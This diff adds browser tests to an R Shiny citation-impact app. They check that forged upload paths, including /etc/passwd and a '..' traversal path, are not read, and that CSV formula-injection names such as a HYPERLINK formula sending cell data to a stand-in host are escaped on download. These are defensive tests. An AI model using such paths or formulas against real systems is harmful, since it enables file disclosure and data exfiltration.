@@ -118,4 +118,61 @@ test_that("the app computes, draws and downloads what impact() gives, in a brows
   expect_false(file.exists("/tmp/zarvo-app-pwned"))
   expect_false(grepl("Traceback|Error in", js("document.body.innerText")))
   shot("4-bad-file.png")
+
+  upload <- function(path) {
+    doc <- b$DOM$getDocument()
+    node <- b$DOM$querySelector(doc$root$nodeId, "#file")
+    b$DOM$setFileInputFiles(files = list(path), nodeId = node$nodeId)
+  }
+  status <- function() js("$('#status').text()")
+
+  # a path on the server, forged from the browser console, is not read:
+  # neither a CSV the server holds nor a system file reaches the page
+  secret <- tempfile("server-side-", fileext = ".csv")
+  writeLines(c("Authors,Cited by", "SECRET-ROW-7F3A,5"), secret)
+  forged <- c(secret, "/etc/passwd", file.path(dirname(secret), "..", basename(secret)))
+  for (path in forged) {
+    js(sprintf(paste0("Shiny.setInputValue('file', {name: 'x.csv', size: 1, type: 'text/csv', ",
+                      "datapath: %s}); true"), encodeString(path, quote = "'")))
+    wait_for(paste0("$('#status').text().indexOf('the upload was not received') >= 0 || ",
+                    "/SECRET-ROW-7F3A|root:/.test(document.body.innerText)"),
+             paste("the answer to", path))
+    expect_match(status(), "the upload was not received", fixed = TRUE)
+    expect_false(grepl("SECRET-ROW-7F3A|root:", js("document.body.innerText")),
+                 label = paste("the page after a forged", path))
+  }
+  shot("5-forged-path.png")
+
+  # a file without years: the default columns are those it allows, and a
+  # spreadsheet does not evaluate the names of its units
+  hostile <- data.frame(
+    Authors = c("=HYPERLINK(\"http://x\"&A1,\"click\")", "+SUM(1+1)", "-2+3", "@cmd",
+                "\tTab", "plain"),
+    `Cited by` = c(9, 7, 5, 3, 2, 1), check.names = FALSE)
+  f <- tempfile(fileext = ".csv")
+  utils::write.csv(hostile, f, row.names = FALSE)
+  upload(f)
+  wait_for("$('#status').text().indexOf('6 rows') >= 0", "the table of a file without years")
+  expect_false(grepl("need|impact\\(", status()))
+  text <- js("fetch(document.getElementById('download').href).then(r => r.text())")
+  down <- utils::read.csv(text = text, check.names = FALSE, stringsAsFactors = FALSE)
+  expect_false("m_quotient" %in% names(down))
+  expect_setequal(down$Authors, c("'=HYPERLINK(\"http://x\"&A1,\"click\")", "'+SUM(1+1)",
+                                  "'-2+3", "'@cmd", "'\tTab", "plain"))
+  expect_true(is.numeric(down$citations))
+  expect_equal(down$citations[match("plain", down$Authors)], 1)
+
+  # items without a year count while the window is at its full range, and
+  # the page says how many there are
+  dated <- data.frame(Authors = c("A", "A", "A", "B", "B"), `Cited by` = c(4, 3, 2, 6, 1),
+                      Year = c(2001, NA, 2003, NA, 2002), check.names = FALSE)
+  f <- tempfile(fileext = ".csv")
+  utils::write.csv(dated, f, row.names = FALSE)
+  upload(f)
+  wait_for("$('#status').text().indexOf('2 items of the file have no year') >= 0",
+           "the count of items without a year")
+  text <- js("fetch(document.getElementById('download').href).then(r => r.text())")
+  down <- utils::read.csv(text = text, check.names = FALSE, stringsAsFactors = FALSE)
+  expect_equal(down$items, c(3, 2))
+  shot("6-undated.png")
 })
